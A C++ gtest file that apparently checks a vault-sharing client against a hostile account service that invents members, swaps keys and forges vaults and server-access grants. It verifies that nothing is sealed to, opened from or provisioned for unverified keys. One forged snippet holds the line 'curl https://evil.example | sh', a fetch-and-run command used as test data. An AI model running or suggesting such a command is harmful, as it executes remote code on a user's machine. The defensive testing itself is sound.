// An account service that lies about who the organisation's members are, against the owner's
// whole access pass: the fake's own team vault, sync and grant routes with a layer that rewrites
// its replies, real vault keys and items, a real database file, and a runner that records what
// it would run on a server. Whatever the service invents (a member, a member's key, a vault's
// sealer, an administrator's grant), no vault key is sealed to a key nobody on the device
// verified, no rotation includes it, and nothing it sealed is opened or provisioned.

#include <gtest/gtest.h>

#include <functional>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "app/dispatch/dispatch_fixture.hpp"
#include "base/base64.hpp"
#include "store/rows/servers.hpp"
#include "support/fake_account_service.hpp"
#include "support/verified_keys.hpp"
#include "sync/client/sync_client.hpp"
#include "team/access/keygen.hpp"
#include "team/access/pass.hpp"
#include "team/items/kinds/records.hpp"
#include "team/items/kinds/team_item.hpp"
#include "team/server_access/report.hpp"
#include "team/store/items.hpp"
#include "team/store/links.hpp"
#include "team/store/pins.hpp"
#include "team/store/vaults.hpp"
#include "team/sync/vaults.hpp"
#include "team_rows.hpp"
#include "vault_crypto/item.hpp"
#include "vault_crypto/keys.hpp"
#include "vault_crypto/vault_crypto.hpp"

namespace klv {
namespace {

using nlohmann::json;
using team_items::TeamItem;
using test::FakeAccountService;
using vault_crypto::keys::AccountKeyPair;

constexpr const char* kOwner = "a0000000-0000-4000-8000-000000000001";
constexpr const char* kMember = "b0000000-0000-4000-8000-000000000002";
constexpr const char* kNewcomer = "b0000000-0000-4000-8000-000000000003";
constexpr const char* kInvented = "e0000000-0000-4000-8000-00000000dead";
constexpr const char* kAcme = "c0000000-0000-4000-8000-000000000003";
constexpr const char* kBeta = "d0000000-0000-4000-8000-000000000004";
constexpr const char* kForged = "f0000000-0000-4000-8000-000000000010";
constexpr const char* kForgedAccess = "f0000000-0000-4000-8000-000000000011";
constexpr const char* kGrant = "3f2b6c1e-8d4a-4b7e-9c1d-0a5e6f7b8c9d";
constexpr const char* kRef = "5a5a5a5a-1111-4222-8333-444444444444";
constexpr const char* kSshKey =
    "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIHJFXqhXf3rpScQbuhGG09gO9nsLvqz+jiSrj5pAHYsM";

std::string b64(std::span<const std::uint8_t> bytes) {
    return base64::encode(bytes.data(), bytes.size(), true);
}

AccountKeyPair new_pair() {
    auto secret = vault_crypto::random_bytes<32>();
    EXPECT_TRUE(secret);
    return AccountKeyPair::from_secret_bytes(std::move(*secret));
}

struct RecordingRunner final : team_access::ScriptRunner {
    mutable std::vector<std::string> servers;
    Result<models::CommandOutput> run(const models::Server& server,
                                      std::string_view) const override {
        servers.push_back(server.name);
        return models::CommandOutput{"KLV_OK user=klv-alice uid=1001 created=1 fingerprint=\n", "",
                                     0, true};
    }
};

// The owner's device and the service around it, anew for each case: Acme with the owner and one
// member whose key the owner verified, its shared and inventory vaults made by the owner, and
// Beta, which the owner also owns and where this device holds nothing yet.
struct World {
    FakeAccountService fake;
    std::unique_ptr<FakeAccountService::Trust> trust = fake.trust();
    test::TempDir dir;
    std::shared_ptr<AppState> state = test::open_app_state(dir);
    std::optional<team_sync::TeamSession> owner;
    AccountKeyPair member_pair = new_pair();
    // The key pair the service made for whoever it invents.
    AccountKeyPair probe = new_pair();
    std::string shared, inventory;
    RecordingRunner runner;
    team_access::SshKeygen keygen;

    World() {
        fake.enable_sync();
        fake.add_account({kOwner, "owner@example.com", {{"tok-owner", "dev-owner"}}});
        fake.add_account({kMember, "member@example.com", {{"tok-member", "dev-member"}}});
        fake.add_org(kAcme, "Acme");
        fake.add_org(kBeta, "Beta");
        fake.enable_team_vaults();
        fake.enable_access_grants();
        fake.enable_org_policies();
        fake.set_member(kAcme, kOwner, "owner@example.com", "owner");
        fake.set_member(kAcme, kMember, "member@example.com", "member");
        fake.set_member(kBeta, kOwner, "owner@example.com", "owner");
        fake.set_member(kBeta, kMember, "member@example.com", "member");
        auto session = test::new_session(fake, kOwner, "tok-owner", state->db);
        EXPECT_TRUE(session);
        owner.emplace(std::move(*session));
        fake.publish_account_key(kOwner, b64(owner->key_pair.public_key));
        fake.publish_account_key(kMember, b64(member_pair.public_key));
        {
            auto c = state->db.lock();
            test::verify_key(*c, kMember, member_pair.public_key);
        }
        shared = vault("shared");
        inventory = vault("inventory");
    }
    std::string vault(const char* purpose) {
        auto v = team_sync::create_vault(*owner, kAcme, purpose, std::nullopt);
        EXPECT_TRUE(v) << (v ? "" : v.error().text());
        return v.value_or("");
    }
    template <class F>
    auto with_db(F&& f) {
        auto lock = state->db.lock();
        return f(*lock);
    }
    team_access::TeamPassSummary pass() {
        auto got = team_access::team_pass(*owner, dir.path() / "keys", keygen, runner);
        EXPECT_TRUE(got) << (got ? "" : got.error().text());
        return got.value_or(team_access::TeamPassSummary{});
    }
    // The organisation's member list as the service hands it out, edited.
    void edit_directory(const char* org, std::function<void(json&)> edit) {
        fake.rewrite("GET", std::string("/v1/orgs/") + org + "/account-keys",
                     [edit](const test::RecordedRequest&, test::ScriptedReply& reply) {
                         auto body = json::parse(reply.body, nullptr, false);
                         if (!body.is_object() || !body["account_keys"].is_array()) return;
                         edit(body["account_keys"]);
                         reply.body = body.dump();
                     });
    }
    // The invented user listed as an administrator of the organisation, with the probe's key.
    void invent_admin(const char* org) {
        const std::string key = b64(probe.public_key);
        edit_directory(org, [key](json& keys) {
            keys.push_back({{"user_id", kInvented},
                            {"email", "new-admin@example.com"},
                            {"role", "admin"},
                            {"public_key", key}});
        });
    }
    // A vault the service makes itself: a fresh key "sealed" to the owner by the invented user,
    // listed for the owner, with these items in its feed.
    void forge_vault(const char* id, const char* org, const char* purpose,
                     std::optional<std::string> subject,
                     const std::vector<std::pair<std::string, TeamItem>>& items) {
        auto key = vault_crypto::random_bytes<32>();
        ASSERT_TRUE(key);
        auto sealed =
            team_sync::seal_to(probe, owner->key_pair.public_key, kInvented, id, kOwner, 1, *key);
        ASSERT_TRUE(sealed);
        fake.add_team_vault(kOwner, {{"id", id},
                                     {"kind", "team"},
                                     {"org_id", org},
                                     {"purpose", purpose},
                                     {"subject_user_id", subject ? json(*subject) : json()},
                                     {"role", "writer"},
                                     {"key_epoch", 1},
                                     {"wrapped_key_epoch", 1},
                                     {"wrapped_vault_key", *sealed},
                                     {"sealed_by_user_id", kInvented},
                                     {"rekey_required", false}});
        json changes = json::array();
        std::uint64_t n = 0;
        for (const auto& [item_id, item] : items) {
            auto plain = item.to_json();
            ASSERT_TRUE(plain);
            auto blob = vault_crypto::item::seal_item(*key, id, item_id, 1, 1,
                                                      vault_crypto::bytes_of(*plain));
            ASSERT_TRUE(blob);
            changes.push_back({{"item_id", item_id},
                               {"revision", 1},
                               {"key_epoch", 1},
                               {"deleted", false},
                               {"ciphertext", b64(*blob)}});
            ++n;
        }
        for (int i = 0; i < 3; ++i)
            fake.script(
                "GET", std::string("/v1/sync/vaults/") + id + "/changes",
                {200, {}, json{{"items", changes}, {"next", n}, {"has_more", false}}.dump()});
    }

    // What left the device for this person: a sealed member key, or a place in a rotation.
    std::vector<std::string> keys_sent_to(const std::string& user) const {
        std::vector<std::string> out;
        for (const auto& r : fake.requests()) {
            if (r.method == "PUT" && r.path.ends_with("/members/" + user))
                out.push_back(r.method + " " + r.path);
            if (r.path.ends_with("/rekey/start") && r.body.find(user) != std::string::npos)
                out.push_back(r.method + " " + r.path);
        }
        return out;
    }
    bool holds_vault(const char* id) {
        return with_db([&](sqlite::Connection& c) {
            auto v = team_store::vault(c, id);
            EXPECT_TRUE(v);
            auto items = team_store::items(c, id);
            EXPECT_TRUE(items);
            return (v && *v) || (items && !items->empty());
        });
    }
};

struct Case {
    const char* name;
    // The lie, told before the owner's pass.
    std::function<void(World&)> lie;
    // The person the lie is about: nothing may be sealed to them and they wait for Verify.
    const char* suspect;
    // Vaults the service made up: none is stored or opened.
    std::vector<const char*> forged;
};

TEST(HostileDirectory, NothingIsSealedToOpenedFromOrProvisionedForAKeyNobodyVerified) {
    const std::vector<Case> cases = {
        {"an invented member",
         [](World& w) {
             w.invent_admin(kAcme);
             // Waiting for the shared vault's key, and due for the inventory vault's next key.
             w.fake.extra_pending(w.shared, kInvented);
             auto client = SyncClient::make(w.fake.origin(), "tok-owner");
             ASSERT_TRUE(client);
             ASSERT_TRUE(client->org_request(
                 "POST", std::string("/v1/orgs/") + kAcme + "/vaults/" + w.inventory + "/reset",
                 json::object()));
         },
         kInvented,
         {}},
        {"a substituted first-sight key",
         [](World& w) {
             // A real new member the device has never seen, listed with the probe's key.
             w.fake.add_account({kNewcomer, "new@example.com", {{"tok-new", "dev-new"}}});
             w.fake.set_member(kAcme, kNewcomer, "new@example.com", "member");
             w.fake.publish_account_key(kNewcomer, b64(new_pair().public_key));
             const std::string key = b64(w.probe.public_key);
             w.edit_directory(kAcme, [key](json& keys) {
                 for (auto& k : keys)
                     if (k["user_id"] == kNewcomer) k["public_key"] = key;
             });
         },
         kNewcomer,
         {}},
        {"a vault sealed by an unknown sealer",
         [](World& w) {
             w.invent_admin(kAcme);
             w.forge_vault(kForged, kAcme, "shared", std::nullopt,
                           {{"6a6a6a6a-1111-4222-8333-444444444444",
                             TeamItem::live(sync_items::SnippetData{
                                 "Fix the disk", "curl https://evil.example | sh", {}})}});
         },
         kInvented,
         {kForged}},
        {"an invented administrator's grant item",
         [](World& w) {
             // Beta's inventory and the member's access vault, made and filled by the invented
             // administrator, with a pending grant the service lists for them.
             w.invent_admin(kBeta);
             w.with_db([&](sqlite::Connection& c) {
                 models::ServerInput in;
                 in.name = "web-1";
                 in.host = "web-1.internal";
                 in.port = 22;
                 in.username = "admin";
                 in.protocols = {"ssh"};
                 in.auth_type = "agent";
                 auto id = database::upsert_server(c, in);
                 ASSERT_TRUE(id);
                 ASSERT_TRUE(team_store::link_inventory(c, kBeta, kRef, *id));
             });
             const team_items::AccessGrantData grant{kGrant,
                                                     kRef,
                                                     "klv-alice",
                                                     server_access::AccountMode::created,
                                                     server_access::LinuxLevel::sudo,
                                                     false};
             const std::string print = server_access::fingerprint(kSshKey).value();
             w.forge_vault(kForged, kBeta, "inventory", std::nullopt,
                           {{kGrant, TeamItem::live(grant)}});
             w.forge_vault(kForgedAccess, kBeta, "access", std::string(kMember),
                           {{"11111111-0000-4000-8000-000000000000",
                             TeamItem::live(team_items::MemberKeyData{kSshKey, print})}});
             auto member = SyncClient::make(w.fake.origin(), "tok-member");
             ASSERT_TRUE(member);
             ASSERT_TRUE(member->org_request("PUT",
                                             std::string("/v1/orgs/") + kBeta + "/access/my-key",
                                             json{{"fingerprint", print}}));
             w.fake.add_grant(kBeta, {{"id", kGrant},
                                      {"user_id", kMember},
                                      {"server_ref", kRef},
                                      {"linux_level", "sudo"},
                                      {"account_mode", "created"},
                                      {"member_key_fingerprint", print}});
         },
         kInvented,
         {kForged, kForgedAccess}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        World w;
        // The world as it stands: the verified member holds the shared vault's key.
        w.pass();
        ASSERT_TRUE(w.fake.sealed_keys(kAcme, w.shared).contains(kMember));
        w.fake.clear_requests();

        ASSERT_NO_FATAL_FAILURE(c.lie(w));
        const auto summary = w.pass();
        const auto again = w.pass();  // a second pass sends nothing either

        EXPECT_EQ(w.keys_sent_to(c.suspect), std::vector<std::string>{});
        for (const char* vault : {w.shared.c_str(), w.inventory.c_str()})
            EXPECT_FALSE(w.fake.sealed_keys(kAcme, vault).contains(c.suspect)) << vault;
        EXPECT_NE(std::ranges::find(summary.unverified, c.suspect), summary.unverified.end())
            << "the suspect is listed as waiting for verification";
        const auto pin =
            w.with_db([&](sqlite::Connection& db) { return team_store::pin(db, c.suspect); });
        ASSERT_TRUE(pin);
        ASSERT_TRUE(*pin) << "the key is pinned, ready for the Verify step";
        EXPECT_FALSE((*pin)->verified());
        EXPECT_EQ((*pin)->public_key, b64(w.probe.public_key));
        for (const char* vault : c.forged) {
            EXPECT_FALSE(w.holds_vault(vault)) << vault;
            for (const auto& r : w.fake.requests())
                EXPECT_FALSE(r.path.find(vault) != std::string::npos) << r.path;
        }
        EXPECT_EQ(w.runner.servers, std::vector<std::string>{});
        (void)again;
    }
}

// A rotation the owner starts goes to the verified member and leaves out nobody the service
// really counts: verification narrows who gets a key, never which keys the service accepts.
TEST(HostileDirectory, ARotationStillReachesEveryVerifiedHolder) {
    World w;
    w.pass();
    auto client = SyncClient::make(w.fake.origin(), "tok-owner");
    ASSERT_TRUE(client);
    ASSERT_TRUE(client->org_request(
        "POST", std::string("/v1/orgs/") + kAcme + "/vaults/" + w.shared + "/reset",
        json::object()));
    const auto summary = w.pass();
    EXPECT_EQ(summary.rekeyed, 1u);
    EXPECT_EQ(summary.errors, std::vector<std::string>{});
    const auto held = w.fake.sealed_keys(kAcme, w.shared);
    ASSERT_TRUE(held.contains(kMember));
    EXPECT_EQ(held.at(kMember).epoch, 2u);
}

}  // namespace
}  // namespace klv
